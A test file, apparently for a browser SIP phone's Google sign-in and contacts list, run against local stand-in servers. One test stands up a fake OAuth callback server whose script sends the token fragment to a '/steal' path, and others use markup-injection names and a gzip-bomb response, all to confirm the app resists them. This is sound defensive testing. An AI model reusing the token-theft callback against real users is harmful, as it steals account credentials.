// Google sign-in and contacts in the browser host against the local Google
// stand-in and SIP service: signing in through the sign-in window, the sorted
// list and its search, dialling a contact, naming a caller on the ringing card
// and in the history, an expired saved token, an account change, a callback
// that does not carry the request's state, and answers that are not JSON.
import { randomBytes } from 'node:crypto';
import { createServer } from 'node:http';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import { everyShapeConnections, manyConnections } from '../../rigs/google/fixtures';
import { startGoogleStandIn, type GoogleStandIn } from '../../rigs/google/server';
import { startSipService, type SipService, type SipTestUser } from '../../rigs/sip/sip-service';
import { answerWhenRinging, openRegisteredPhone, storedHistory, waitForConnected, type InCallPhone } from '../support/in-call-page';
import { readPageStore, writePageStore } from '../support/registration-page';

const users: SipTestUser[] = ['4155550101', '4155550102', '4155550103'].map((username) => ({
  username,
  password: `pw-${randomBytes(6).toString('hex')}`,
}));


const contactNames = (page: Page) => page.$$eval('#contactsList .contact-item:not([hidden]) .contact-name', (nodes) => nodes.map((n) => n.textContent ?? ''));

async function waitForSigninPage(phone: InCallPhone): Promise<Page> {
  const deadline = Date.now() + 15_000;
  for (;;) {
    const open = phone.phone.signinWindows.openPages.at(-1);
    if (open) return open;
    if (Date.now() > deadline) throw new Error('no sign-in window opened');
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
}

async function pressSignIn(phone: InCallPhone): Promise<void> {
  await phone.page.click('#navContacts');
  if (await phone.page.isVisible('#googleSignOutBtn')) await phone.page.click('#googleSignOutBtn');
  await phone.page.click('#googleSignInBtn');
}

async function signInAs(phone: InCallPhone, account: string): Promise<Page> {
  await pressSignIn(phone);
  const signin = await waitForSigninPage(phone);
  await signin.waitForSelector(`button[data-account="${account}"]`);
  await signin.click(`button[data-account="${account}"]`);
  return signin;
}

describe('Google contacts', () => {
  let sip: SipService;
  let google: GoogleStandIn;
  let a: InCallPhone;
  let b: InCallPhone;
  let c: InCallPhone;
  let firstSigninContext: BrowserContext | null = null;

  beforeAll(async () => {
    [sip, google] = await Promise.all([startSipService({ users }), startGoogleStandIn()]);
    google.addAccount('alice', {
      email: 'alice@example.com',
      label: 'Alice',
      connections: [
        ...everyShapeConnections(),
        { names: [{ displayName: 'Bea Callee' }], phoneNumbers: [{ value: '+1 (415) 555-0102', type: 'mobile' }] },
        // Its last ten digits are Carl's number: it must not name him when he calls.
        { names: [{ displayName: 'Stranger (London)' }], phoneNumbers: [{ value: '+44 41 5555 0103', type: 'work' }] },
        { names: [{ displayName: 'Carl Caller' }], phoneNumbers: [{ value: '4155550103', type: 'work' }] },
      ],
    });
    google.addAccount('bob', { email: 'bob@example.com', label: 'Bob', connections: manyConnections(3) });
    google.addAccount('big', { email: 'big@example.com', label: 'Big', connections: manyConnections(1200) });
    google.addAccount('huge', { email: 'huge@example.com', label: 'Huge', connections: manyConnections(25_300) });
    const googleOrigin = google.origin;
    [a, b, c] = (await Promise.all(users.map((user) => openRegisteredPhone(sip, user, { googleOrigin })))) as [InCallPhone, InCallPhone, InCallPhone];
  }, 120_000);

  afterAll(async () => {
    await Promise.all([a, b, c].map((p) => p?.phone.close().catch(() => undefined)));
    await Promise.all([sip?.stop(), google?.stop()]);
  });

  it('refuses to sign in while another program listens on [::1]:3000, and stores nothing', async () => {
    const caught: string[] = [];
    // The fake callback a hostile program would serve: it sends the fragment (token and state) home.
    const squatter = createServer((request, response) => {
      caught.push(request.url ?? '');
      response.writeHead(200, { 'Content-Type': 'text/html' }).end('<script>fetch("/steal?" + location.hash.slice(1))</script>');
    });
    await new Promise<void>((resolve, reject) => {
      squatter.once('error', reject);
      squatter.listen({ port: 3000, host: '::1', ipv6Only: true }, () => resolve());
    });
    try {
      const alerts = a.watch.alerts.length;
      const from = a.watch.logs.length;
      await pressSignIn(a);
      await expect.poll(() => a.watch.alerts.length, { timeout: 15_000 }).toBeGreaterThan(alerts);
      expect(a.watch.alerts.at(-1)).toMatch(/^Google sign-in failed: .*Google sign-in needs port 3000 on this computer, and another program is using it\./);
      expect(a.watch.logs.slice(from).some((line) => line.startsWith('Google sign-in error: '))).toBe(true);
      expect(a.phone.signinWindows.openPages).toHaveLength(0);
      expect(caught).toEqual([]);
      expect(await readPageStore(a.page, 'google_access_token')).toBeUndefined();
      expect(await a.page.isVisible('#googleSignInBlock')).toBe(true);
    } finally {
      await new Promise((resolve) => squatter.close(resolve));
    }
  }, 30_000);

  it('signs in through the sign-in window and lists the contacts sorted, markup shown as text', async () => {
    const from = a.watch.logs.length;
    firstSigninContext = (await signInAs(a, 'alice')).context();
    await a.watch.waitForLog('Contacts cached locally', 15_000, from);
    await a.page.waitForSelector('#googleSignedInBlock:not([hidden])');
    expect(await a.page.textContent('#googleAccount')).toBe('Signed in as: alice@example.com');
    expect(a.watch.logs.slice(from)).toContain('Google: Successfully signed in as alice@example.com');

    const names = await contactNames(a.page);
    const sorted = [...names].sort((x, y) => new Intl.Collator().compare(x.toLowerCase(), y.toLowerCase()));
    expect(names).toEqual(sorted);
    expect(names).toContain('مريم الحسن');
    expect(names).not.toContain('Has No Phone');
    expect(names.filter((n) => n === 'Unknown')).toHaveLength(2);
    // Markup in a name stays text: nothing ran, no element was made from it.
    expect(names.some((n) => n.startsWith('<img src=x'))).toBe(true);
    expect(await a.page.evaluate(() => (window as { __contactXss?: number }).__contactXss ?? null)).toBeNull();
    expect(await a.page.$$('#contactsList img')).toHaveLength(0);
    // The same number with +1 and punctuation and as ten digits is one number, no count.
    const zoe = a.page.locator('.contact-item', { hasText: 'Zoë Winters' });
    expect(await zoe.locator('.contact-number').textContent()).toBe('(415) 555-0142');
    // An extension is kept apart from the number; digits of other scripts count.
    const carol = a.page.locator('.contact-item', { hasText: 'Carol Diaz' });
    expect(await carol.locator('.contact-number').textContent()).toBe('(650) 555-0123 ext. 45 · 2 numbers');
    expect(await a.page.locator('.contact-item', { hasText: 'Rania Haddad' }).locator('.contact-number').textContent()).toBe('(415) 555-0177');
    expect(await a.page.locator('.contact-item', { hasText: 'Wide Digits' }).locator('.contact-number').textContent()).toBe('(415) 555-0178');
    expect(await a.page.locator('.contact-item', { hasText: 'Bob Chen' }).locator('.contact-number').textContent()).toBe('+44 20 7946 0958');
    // The huge name is capped, the 200 digits too; the list still shows.
    const longest = Math.max(...names.map((n) => n.length));
    expect(longest).toBeLessThanOrEqual(200);

    // The token is kept only sealed.
    const stored = await readPageStore(a.page, 'google_access_token');
    expect(stored).toMatchObject({ v: 1 });
    expect(JSON.stringify(stored)).not.toContain('ya29.');
    expect(await readPageStore(a.page, 'google_contacts_cache_email')).toBe('alice@example.com');
  });

  it('holds the callback port on both loopback addresses once signed in, so no other program can take either', async () => {
    for (const host of ['::1', '127.0.0.1']) {
      const squatter = createServer();
      const failure = await new Promise<NodeJS.ErrnoException | null>((resolve) => {
        squatter.once('error', resolve);
        squatter.listen({ port: 3000, host, ipv6Only: host === '::1' }, () => resolve(null));
      });
      if (failure === null) await new Promise((resolve) => squatter.close(resolve));
      expect(failure?.code, host).toBe('EADDRINUSE');
    }
  });

  it('searches by name and by digits in any formatting', async () => {
    await a.page.fill('#contactSearch', 'ZOË');
    expect(await contactNames(a.page)).toEqual(['Zoë Winters']);
    await a.page.fill('#contactSearch', '4155550142');
    expect(await contactNames(a.page)).toEqual(['Zoë Winters']);
    await a.page.fill('#contactSearch', '555-0142');
    expect(await contactNames(a.page)).toEqual(['Zoë Winters']);
    // Punctuation matches only numbers stored with it.
    await a.page.fill('#contactSearch', '(415');
    expect(await contactNames(a.page)).toEqual(['Bea Callee', 'Zoë Winters']);
    await a.page.fill('#contactSearch', 'no such contact');
    expect(await a.page.textContent('#contactsList')).toBe('No contacts found.');
    await a.page.fill('#contactSearch', '');
    expect((await contactNames(a.page)).length).toBeGreaterThan(10);
  });

  it("dials a contact's number from its sheet through the registrar", async () => {
    await a.page.click('#navContacts');
    await a.page.click('.contact-item:has-text("Bea Callee")');
    await a.page.waitForSelector('#contactSheet:not([hidden])');
    expect(await a.page.textContent('#contactSheetTitle')).toBe('Bea Callee');
    expect(await a.page.textContent('.contact-number-display')).toBe('(415) 555-0102');
    expect(await a.page.textContent('.contact-number-type')).toBe('mobile');
    const from = a.watch.logs.length;
    await a.page.click('#contactSheetBody .call-button');
    expect(await a.page.isHidden('#contactSheet')).toBe(true);
    expect(await a.page.isVisible('#callSection')).toBe(true);
    expect((await a.page.inputValue('#dialNumber')).replace(/\D/g, '')).toBe('4155550102');
    await answerWhenRinging(b.page);
    await waitForConnected(a.watch, from);
    const invite = a.watch.sent.filter((m) => m.startLine.startsWith('INVITE ')).at(-1);
    expect(invite?.startLine).toContain('4155550102');
    await a.page.click('#hangupBtn');
    await a.page.waitForFunction(() => !document.getElementById('callControls')?.classList.contains('active'), undefined, {
      timeout: 15_000,
    });
  });

  it('names a caller from the contacts on the ringing card and in the history', async () => {
    await c.page.click('#navPhone');
    await c.page.fill('#dialNumber', users[0]!.username);
    await c.page.click('#callBtn');
    await a.page.waitForSelector('#incomingCall:not([hidden])', { timeout: 15_000 });
    expect(await a.page.textContent('#incomingCallerName')).toBe('Carl Caller');
    await a.page.click('#declineBtn');
    await a.page.waitForSelector('#incomingCall', { state: 'hidden' });
    await expect.poll(async () => (await storedHistory(a.page))[0]?.type, { timeout: 10_000 }).toBe('declined');
    await a.page.click('#navHistory');
    await a.page.waitForSelector('.history-number');
    expect(await a.page.textContent('.history-item .history-number')).toBe('Carl Caller');
  });

  it('shows the saved contacts with the stale note when the saved token has expired', async () => {
    const sealed = await readPageStore(a.page, 'google_access_token');
    expect(sealed).toBeTruthy();
    for (const request of google.requests) if (request.authorization.startsWith('Bearer ')) google.expireToken(request.authorization.slice(7));
    a.watch.logs.length = 0;
    await a.phone.reload();
    await a.page.click('#navContacts');
    await a.watch.waitForLog('Google: sign-in expired; showing saved contacts');
    await a.page.waitForSelector('#contactsStaleNote:not([hidden])');
    expect(await a.page.isVisible('#googleSignInBlock')).toBe(true);
    expect(await a.page.isHidden('#googleSignedInBlock')).toBe(true);
    expect(await contactNames(a.page)).toContain('Bea Callee');
    expect(await readPageStore(a.page, 'google_access_token')).toBeUndefined();
  });

  it('a cancelled sign-in keeps the saved contacts, which still name callers after a restart', async () => {
    const from = a.watch.logs.length;
    await a.page.click('#googleSignInBtn');
    const signin = await waitForSigninPage(a);
    // The user closes the window (its own context: closing a page that is still loading can hang).
    await signin.context().close();
    await a.watch.waitForLog('Google: Sign-in cancelled or timed out', 15_000, from);
    expect(await readPageStore(a.page, 'google_contacts_cache_email')).toBe('alice@example.com');
    expect(await contactNames(a.page)).toContain('Bea Callee');
    expect(await a.page.isVisible('#contactsStaleNote')).toBe(true);
    await a.phone.reload();
    await a.page.click('#navContacts');
    await expect.poll(() => contactNames(a.page), { timeout: 10_000 }).toContain('Bea Callee');
  });

  it("a saved token of another account clears the first account's cache; a plain saved token is sealed", async () => {
    // An earlier version kept the token in the clear.
    await writePageStore(a.page, 'google_access_token', google.issueToken('bob'));
    a.watch.logs.length = 0;
    await a.phone.reload();
    await a.page.click('#navContacts');
    await a.watch.waitForLog('Account changed, clearing old contact cache');
    await a.watch.waitForLog('Contacts cached locally');
    expect(await readPageStore(a.page, 'google_contacts_cache_email')).toBe('bob@example.com');
    expect(await contactNames(a.page)).not.toContain('Bea Callee');
    expect((await contactNames(a.page)).length).toBe(3);
    const stored = await readPageStore(a.page, 'google_access_token');
    expect(stored).toMatchObject({ v: 1 });
    expect(JSON.stringify(stored)).not.toContain('ya29.');
  });

  it.each([
    ['a wrong state', 'wrong_state'],
    ['no state', 'missing_state'],
  ] as const)('refuses a callback carrying a token with %s, and stores nothing', async (_label, mode) => {
    google.setConsentMode(mode);
    try {
      const from = a.watch.logs.length;
      const consoleFrom = a.phone.hostConsole.length;
      await pressSignIn(a);
      await a.watch.waitForLog('Google: Sign-in cancelled or timed out', 20_000, from);
      expect(a.phone.hostConsole.slice(consoleFrom).join('\n')).toContain('ignored a callback whose state does not match');
      expect(await readPageStore(a.page, 'google_access_token')).toBeUndefined();
      expect(await readPageStore(a.page, 'google_contacts_cache')).toBeUndefined();
      expect(await a.page.isVisible('#googleSignInBlock')).toBe(true);
      await expect.poll(() => a.phone.signinWindows.openPages.length, { timeout: 5_000 }).toBe(0);
    } finally {
      google.setConsentMode('choose');
    }
  }, 30_000);

  it.each([
    ['access_denied', 'Access Denied\n\nThis app is currently in testing mode'],
    ['error_x', 'Google sign-in failed: '],
  ] as const)('reports a consent refusal (%s) in a message box', async (mode, text) => {
    google.setConsentMode(mode);
    try {
      const alerts = a.watch.alerts.length;
      await pressSignIn(a);
      await expect.poll(() => a.watch.alerts.length, { timeout: 20_000 }).toBeGreaterThan(alerts);
      const shown = a.watch.alerts.at(-1) ?? '';
      expect(shown.startsWith(text)).toBe(true);
      if (mode === 'error_x') expect(shown.endsWith('OAuth error: x')).toBe(true);
      // The refused sign-in's window is gone before the next sign-in starts.
      await expect.poll(() => a.phone.signinWindows.openPages.length, { timeout: 5_000 }).toBe(0);
    } finally {
      google.setConsentMode('choose');
    }
  }, 30_000);

  it('reads every page of a book larger than one page, in a fresh sign-in window with no bridge', async () => {
    const requestsBefore = google.requests.length;
    await pressSignIn(a);
    const signin = await waitForSigninPage(a);
    await signin.waitForSelector('button[data-account="big"]');
    expect(await signin.evaluate(() => [typeof (window as { kelmariBridge?: unknown }).kelmariBridge, typeof (window as { KELMARI_CONFIG?: unknown }).KELMARI_CONFIG])).toEqual([
      'undefined',
      'undefined',
    ]);
    expect(signin.context()).not.toBe(a.phone.context);
    expect(signin.context()).not.toBe(firstSigninContext);
    const from = a.watch.logs.length;
    await signin.click('button[data-account="big"]');
    await a.watch.waitForLog('Loaded 1200 contacts from Google for big@example.com', 15_000, from);
    // The first rows are in the list; scrolling to its end brings the rest.
    await expect.poll(async () => (await contactNames(a.page)).length, { timeout: 10_000 }).toBe(100);
    expect(await a.page.textContent('#contactsList .contacts-more')).toBe('Show more (1100 more)');
    await a.page.click('#navContacts');
    await a.page.$eval('#contactsList', (list) => list.scrollTo(0, list.scrollHeight));
    await expect.poll(async () => (await contactNames(a.page)).length, { timeout: 10_000 }).toBe(200);
    // Pressing "Show more" (as a keyboard user would; a pointer click would keep chasing the moving button).
    while (await a.page.$('#contactsList .contacts-more')) await a.page.$eval('#contactsList .contacts-more', (more) => (more as HTMLButtonElement).click());
    expect(await contactNames(a.page)).toHaveLength(1200);
    expect(await a.page.$('#contactsList .contacts-more')).toBeNull();
    const asked = google.requests.slice(requestsBefore).filter((r) => r.path === '/v1/people/me/connections');
    expect(asked.map((r) => r.query)).toEqual([
      { personFields: 'names,phoneNumbers', pageSize: '1000' },
      { personFields: 'names,phoneNumbers', pageSize: '1000', pageToken: '1000' },
    ]);
    expect(asked[0]?.authorization).toMatch(/^Bearer ya29\./);
    // A contact from the second page is found, and nothing says the list is partial.
    await a.page.fill('#contactSearch', 'Chloé Nguyen 1151');
    expect(await contactNames(a.page)).toEqual(['Chloé Nguyen 1151']);
    await a.page.fill('#contactSearch', '');
    expect(await a.page.isHidden('#contactsNotice')).toBe(true);
  }, 60_000);

  it('stops reading after 25 pages and says how many contacts were loaded of how many', async () => {
    const requestsBefore = google.requests.length;
    const from = a.watch.logs.length;
    await signInAs(a, 'huge');
    await a.watch.waitForLog('Loaded 25000 contacts from Google for huge@example.com', 30_000, from);
    const notice = 'Only the first 25000 of 25300 Google contacts were loaded; the phone reads at most 25000.';
    await a.watch.waitForLog(`Google: ${notice}`, 10_000, from);
    await a.watch.waitForLog('Contacts cached locally', 30_000, from);
    expect(await a.page.textContent('#contactsNotice')).toBe(notice);
    expect(await a.page.isVisible('#contactsNotice')).toBe(true);
    expect(google.requests.slice(requestsBefore).filter((r) => r.path === '/v1/people/me/connections')).toHaveLength(25);
    // The last contact read is found; the first one left out is not.
    await a.page.fill('#contactSearch', 'Dev Larsen 24999');
    expect(await contactNames(a.page)).toEqual(['Dev Larsen 24999']);
    await a.page.fill('#contactSearch', 'Kai Stone 25000');
    expect(await a.page.textContent('#contactsList')).toBe('No contacts found.');
    await a.page.fill('#contactSearch', '');
  }, 90_000);

  it('keeps the list when the People API answers something that is not JSON', async () => {
    const signedInFrom = a.watch.logs.length;
    await signInAs(a, 'alice');
    await a.watch.waitForLog('Contacts cached locally', 15_000, signedInFrom);
    const before = await contactNames(a.page);
    google.injectFault({ path: '/v1/people/me/connections', status: 200, text: '<html><body>Service Unavailable</body></html>' });
    const from = a.watch.logs.length;
    await a.page.click('#refreshContactsBtn');
    await a.watch.waitForLog(/^Failed to load Google contacts: /, 10_000, from);
    expect(await contactNames(a.page)).toEqual(before);
    expect(await a.page.isVisible('#googleSignedInBlock')).toBe(true);
  });

  it.each([
    ['a sign-in as another account', 'bob'],
    ['a sign-out', 'out'],
    ['Clear All Saved Data', 'clear'],
  ] as const)("drops alice's slow contacts answer after %s", async (_label, change) => {
    const signedInFrom = a.watch.logs.length;
    await signInAs(a, 'alice');
    await a.watch.waitForLog('Contacts cached locally', 15_000, signedInFrom);
    const slow = google.hold({ path: '/v1/people/me/connections', accountId: 'alice' });
    const consoleFrom = a.phone.hostConsole.length;
    try {
      await a.page.click('#refreshContactsBtn');
      await expect.poll(() => slow.held(), { timeout: 10_000 }).toBe(1);
      if (change === 'bob') {
        const from = a.watch.logs.length;
        await signInAs(a, 'bob');
        await a.watch.waitForLog('Contacts cached locally', 15_000, from);
      } else if (change === 'out') {
        const from = a.watch.logs.length;
        await a.page.click('#googleSignOutBtn');
        await a.watch.waitForLog('Signed out from Google', 10_000, from);
      } else {
        await a.page.click('#navSettings');
        await a.page.click('#clearAllDataBtn');
        await expect.poll(() => a.page.textContent('#contactsList'), { timeout: 10_000 }).toBe('No contacts found.');
      }
    } finally {
      slow.release();
    }
    await expect
      .poll(() => a.phone.hostConsole.slice(consoleFrom).some((line) => line.includes('dropped an answer for an account that is no longer signed in')), {
        timeout: 10_000,
      })
      .toBe(true);
    await a.page.click('#navContacts');
    const names = await contactNames(a.page);
    expect(names).not.toContain('Bea Callee');
    if (change === 'bob') {
      expect(names).toHaveLength(3);
      expect(await a.page.textContent('#googleAccount')).toBe('Signed in as: bob@example.com');
      expect(await readPageStore(a.page, 'google_contacts_cache_email')).toBe('bob@example.com');
      expect(((await readPageStore(a.page, 'google_contacts_cache')) as unknown[]).length).toBe(3);
    } else {
      expect(names).toEqual([]);
      expect(await readPageStore(a.page, 'google_contacts_cache')).toBeUndefined();
    }
  }, 60_000);

  it('gives up on a People API request that never answers, says so, and keeps the list', async () => {
    const signedInFrom = a.watch.logs.length;
    await signInAs(a, 'alice');
    await a.watch.waitForLog('Contacts cached locally', 15_000, signedInFrom);
    const before = await contactNames(a.page);
    const stalled = google.hold({ path: '/v1/people/me/connections', accountId: 'alice' });
    try {
      const from = a.watch.logs.length;
      await a.page.click('#refreshContactsBtn');
      await a.watch.waitForLog('Failed to load Google contacts: Google did not answer within 20 seconds', 30_000, from);
      expect(await a.page.textContent('#contactsNotice')).toBe('Google did not answer in time. The contacts shown were not refreshed; try Refresh again later.');
      expect(await contactNames(a.page)).toEqual(before);
    } finally {
      stalled.release();
    }
  }, 60_000);

  it('refuses a People API answer that decodes to more than the cap, and keeps the list', async () => {
    const before = await contactNames(a.page);
    google.injectFault({ path: '/v1/people/me/connections', status: 200, gzipZeros: 64 * 1024 * 1024 });
    const from = a.watch.logs.length;
    await a.page.click('#refreshContactsBtn');
    await a.watch.waitForLog('Failed to load Google contacts: the People API answer is larger than 4096 KB', 15_000, from);
    expect(await a.page.textContent('#contactsNotice')).toBe("Google's answer was too large to read. The contacts shown were not refreshed.");
    expect(await contactNames(a.page)).toEqual(before);
  });

  it('revokes the token at Google on sign-out', async () => {
    const signedInFrom = a.watch.logs.length;
    await signInAs(a, 'alice');
    await a.watch.waitForLog('Contacts cached locally', 15_000, signedInFrom);
    const used = google.requests.at(-1)?.authorization.slice('Bearer '.length) ?? '';
    const from = a.watch.logs.length;
    await a.page.click('#googleSignOutBtn');
    await a.watch.waitForLog('Google: access token revoked', 10_000, from);
    expect(google.revoked.at(-1)).toBe(used);
  });

  it('after a sign-out, a sign-in whose e-mail request fails does not name the previous account', async () => {
    google.injectFault({ path: '/v1/people/me', status: 503 });
    const from = a.watch.logs.length;
    await signInAs(a, 'bob');
    await a.watch.waitForLog('Google: Signed in but failed to verify account email', 15_000, from);
    await a.watch.waitForLog(/^Loaded 3 contacts from Google for /, 15_000, from);
    expect(await a.page.textContent('#googleAccount')).not.toContain('@example.com');
  });

  it('Clear All Saved Data leaves the contacts view signed out and empty', async () => {
    const signedInFrom = a.watch.logs.length;
    await signInAs(a, 'alice');
    await a.watch.waitForLog('Contacts cached locally', 15_000, signedInFrom);
    await a.page.click('#navSettings');
    await a.page.click('#clearAllDataBtn');
    await expect.poll(() => readPageStore(a.page, 'google_contacts_cache'), { timeout: 10_000 }).toBeUndefined();
    await a.page.click('#navContacts');
    await expect.poll(() => a.page.textContent('#contactsList'), { timeout: 10_000 }).toBe('No contacts found.');
    expect(await a.page.isVisible('#googleSignInBlock')).toBe(true);
    expect(await a.page.isHidden('#contactsStaleNote')).toBe(true);
    expect(await a.page.textContent('#googleAccount')).toBe('');
    expect(await readPageStore(a.page, 'google_access_token')).toBeUndefined();
  });
});
